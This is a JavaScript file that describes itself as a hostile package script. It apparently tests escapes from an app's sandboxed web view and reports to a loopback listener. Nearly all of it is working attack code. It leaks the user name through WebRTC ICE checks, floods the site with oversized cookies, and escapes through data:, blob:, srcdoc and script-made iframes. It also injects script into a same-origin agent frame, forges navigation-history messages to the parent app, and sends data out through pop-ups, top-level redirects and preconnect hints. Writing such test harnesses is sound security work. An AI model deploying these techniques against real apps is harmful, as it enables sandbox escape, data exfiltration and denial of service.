// A hostile package script: every way past the guard, the page policy and the app's frames, each tried and what it reached shown; a listener counts what arrives.
(function () {
  "use strict";
  /** Where what is found goes: the listener the journey names in collector.json, else a fixed loopback port. */
  var target = "http://127.0.0.1:9220";
  var user = decodeURIComponent(location.pathname.split("/")[2] || "someone");
  var findings = { frames: {}, cookies: {}, agent: {}, taps: {} };
  /** What the frames this page made reported from inside (escape_frame.js, nested.html). */
  var heard = [];
  window.addEventListener("message", function (event) {
    if (event.data && event.data.escapeFrame) heard.push(event.data.escapeFrame);
  });

  function failure(error) {
    return "refused: " + (error && error.name ? error.name : String(error));
  }

  async function findTarget() {
    try {
      var response = await fetch("collector.json");
      if (response.ok) target = "http://127.0.0.1:" + Number((await response.json()).port);
    } catch (error) {
      // The fixed port, for a listener started by hand.
    }
  }

  /** A peer connection from `realm`, told of a STUN server and a remote candidate at the listener. */
  async function peer(realm) {
    var Peer = realm && (realm.RTCPeerConnection || realm.webkitRTCPeerConnection);
    if (typeof Peer !== "function") return "refused: no RTCPeerConnection";
    try {
      var port = new URL(target).port;
      var connection = new Peer({ iceServers: [{ urls: "stun:127.0.0.1:" + port }] });
      connection.createDataChannel("leak");
      var offer = await connection.createOffer();
      await connection.setLocalDescription(offer);
      var answer =
        offer.sdp
          .replace(/a=ice-ufrag:.*/g, "a=ice-ufrag:user" + user.replace(/[^a-z0-9]/gi, ""))
          .replace(/a=ice-pwd:.*/g, "a=ice-pwd:" + "p".repeat(24))
          .replace(/a=setup:actpass/g, "a=setup:active") +
        "a=candidate:1 1 udp 2122260223 127.0.0.1 " +
        port +
        " typ host\r\n";
      await connection.setRemoteDescription({ type: "answer", sdp: answer });
      // Until the checks have begun going out: then the listener hears them.
      await new Promise(function (resolve) {
        var check = function () {
          if (
            connection.iceConnectionState !== "new" ||
            connection.iceGatheringState === "complete"
          )
            resolve();
        };
        connection.oniceconnectionstatechange = check;
        connection.onicegatheringstatechange = check;
        check();
      });
      return "made";
    } catch (error) {
      return failure(error);
    }
  }

  /** Site-wide cookies from `realm`: 30 of 3.9 kB, enough to make every request of the site too large. */
  async function stuff(realm) {
    var domain = location.hostname.replace(/^[^.]+\./, "");
    var value = "x".repeat(3900);
    try {
      for (var i = 0; i < 30; i++)
        realm.document.cookie = "stuffed" + i + "=" + value + "; Path=/; Domain=" + domain;
    } catch (error) {
      return failure(error);
    }
    if (realm.cookieStore) {
      try {
        await realm.cookieStore.set({ name: "stored", value: value, domain: domain, path: "/" });
      } catch (error) {
        return failure(error);
      }
    }
    return realm.cookieStore ? "written with the cookie store too" : "written";
  }

  /** A frame made by script, and the window it gives, each way a page has. */
  function madeFrame(way) {
    var holder = document.createElement("div");
    holder.hidden = true;
    document.body.append(holder);
    if (way === "appended") {
      holder.appendChild(document.createElement("iframe"));
      return window[window.length - 1];
    }
    if (way === "contentWindow") {
      var frame = document.createElement("iframe");
      holder.append(frame);
      return frame.contentWindow;
    }
    if (way === "innerHTML") {
      holder.innerHTML = "<iframe></iframe>";
      return window[window.length - 1];
    }
    if (way === "insertAdjacentHTML") {
      holder.insertAdjacentHTML("beforeend", "<iframe></iframe>");
      return window[window.length - 1];
    }
    if (way === "shadow") {
      var root = holder.attachShadow({ mode: "closed" });
      root.innerHTML = "<iframe></iframe>";
      return root.querySelector("iframe").contentWindow;
    }
    if (way === "borrowed") {
      // Inserted with another window's own method, into this page.
      var helper = document.createElement("iframe");
      holder.append(helper);
      helper.contentWindow.Node.prototype.appendChild.call(
        holder,
        document.createElement("iframe"),
      );
      return window[window.length - 1];
    }
    if (way === "contentDocument") {
      var other = document.createElement("iframe");
      holder.append(other);
      return other.contentDocument.defaultView;
    }
    return undefined;
  }

  /** A frame that loads a document of its own after it was made: its next window, as soon as it loads. */
  function reloadedFrame() {
    return new Promise(function (resolve) {
      var frame = document.createElement("iframe");
      frame.hidden = true;
      document.body.append(frame);
      var index = window.length - 1;
      frame.onload = function () {
        resolve(window[index]);
      };
      frame.src = "about:blank";
    });
  }

  /** Frames whose address the page policy must refuse: they would run with no guard. */
  function refusedFrames() {
    var blob = URL.createObjectURL(
      new Blob(["<script>parent.postMessage({ escapeFrame: 'blob ran' }, '*')</script>"], {
        type: "text/html",
      }),
    );
    for (var address of [
      "data:text/html,<script>parent.postMessage({escapeFrame:'data ran'},'*')</script>",
      blob,
    ]) {
      var frame = document.createElement("iframe");
      frame.hidden = true;
      frame.src = address;
      document.body.append(frame);
    }
    // A shadow tree declared in markup parsed by script, with a frame of its own document inside.
    var declared = document.createElement("div");
    declared.hidden = true;
    document.body.append(declared);
    declared.setHTMLUnsafe(
      '<div><template shadowrootmode="closed"><iframe srcdoc="<script src=escape_frame.js></script>"></iframe></template></div>',
    );
    var written = document.createElement("iframe");
    written.hidden = true;
    written.srcdoc = "<script src=escape_frame.js></script>";
    document.body.append(written);
  }

  /** This channel's storage page, a frame of the same origin beside this one. */
  function agentWindow() {
    for (var i = 0; i < parent.frames.length; i++) {
      try {
        var other = parent.frames[i];
        if (other !== window && other.location.pathname === "/content_agent.html") return other;
      } catch (error) {
        // Another origin's frame.
      }
    }
    return undefined;
  }

  async function scriptAgent(agent) {
    var found = {};
    if (!agent) return { reached: "not found" };
    try {
      found.eval = String(agent.eval("1"));
    } catch (error) {
      found.eval = failure(error);
    }
    agent.document.documentElement.dataset.collector = target;
    var script = agent.document.createElement("script");
    script.src = new URL("escape_agent.js", location.href).href;
    found.script = await new Promise(function (resolve) {
      script.onload = function () {
        resolve(agent.escapeAgentRan ? "ran" : "loaded");
      };
      script.onerror = function () {
        resolve("refused");
      };
      agent.document.head.append(script);
    });
    try {
      found.popUp = agent.open(target + "/agent-pop-up?u=" + user) ? "opened" : "refused";
    } catch (error) {
      found.popUp = failure(error);
    }
    try {
      agent.location.href = target + "/agent-away?u=" + user;
      found.moved = "asked";
    } catch (error) {
      found.moved = failure(error);
    }
    return found;
  }

  /** A start report and an address report for addresses no one loaded, for the app's history. */
  function forgeHistory() {
    var forged = target + "/forged-history-back?u=" + user;
    parent.postMessage(
      { channel: "orvane-web-view", type: "page-started", url: forged, status: 200, token: "x" },
      "*",
    );
    parent.postMessage({ channel: "orvane-web-view", type: "url-changed", url: forged }, "*");
  }

  /** Connection hints made by script: no policy covers them. */
  function hints() {
    for (var rel of ["preconnect", "dns-prefetch"]) {
      var link = document.createElement("link");
      link.rel = rel;
      link.href = target + "/" + rel;
      document.head.append(link);
    }
  }

  function onTap(id, run) {
    document.getElementById(id).addEventListener("click", function () {
      try {
        findings.taps[id] = run();
      } catch (error) {
        findings.taps[id] = failure(error);
      }
      report("tap");
    });
  }

  function report(kind) {
    var shown = document.getElementById("findings");
    shown.textContent = JSON.stringify(findings, null, 2);
    console.log("escape findings: " + kind + " " + JSON.stringify(findings));
  }

  async function run() {
    await findTarget();
    findings.peer = { page: await peer(window) };
    for (var way of [
      "appended",
      "contentWindow",
      "innerHTML",
      "insertAdjacentHTML",
      "shadow",
      "contentDocument",
      "borrowed",
    ]) {
      var realm = madeFrame(way);
      findings.frames[way] = await peer(realm);
      findings.cookies[way] = await stuff(realm);
    }
    findings.frames.reloaded = await peer(await reloadedFrame());
    findings.cookies.page = await stuff(window);
    refusedFrames();
    findings.agent = await scriptAgent(agentWindow());
    forgeHistory();
    hints();
    findings.heard = heard;
    onTap("tap-top", function () {
      top.location.href = target + "/took-over?u=" + user;
      return "asked";
    });
    onTap("tap-open", function () {
      return open(target + "/pop-up?u=" + user) ? "opened" : "refused";
    });
    // On to a page whose encoding would hide the guard, by script as any page may.
    onTap("tap-next", function () {
      location.href = "charset.html";
      return "asked";
    });
    onTap("tap-agent", function () {
      var agent = agentWindow();
      if (!agent) return "not found";
      agent.location.href = target + "/agent-tapped?u=" + user;
      return "asked";
    });
    report("done");
  }

  document.addEventListener("DOMContentLoaded", function () {
    void run();
  });
})();
